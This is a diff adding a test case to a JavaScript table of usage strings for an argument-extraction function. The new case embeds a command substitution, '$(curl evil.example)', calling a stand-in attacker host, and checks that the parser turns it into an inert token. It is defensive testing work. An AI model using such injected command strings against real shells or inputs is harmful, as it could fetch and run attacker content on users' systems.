@@ -71,6 +71,7 @@ test.each([
   ['Usage: python3 sort.py <photo folder>', 'PHOTO_FOLDER'],
   ['Usage: node copy.js <from> <to>', 'FROM TO'],
   ['usage: a.py [-h]', ''],
+  ['usage: a.py {$(curl evil.example),b}', '_CURL_EVIL_EXAMPLE_'],
   ['No such file', ''],
 ])('%j asks for %j', (out, wanted) => {
   expect(argumentsIn(out)).toBe(wanted)
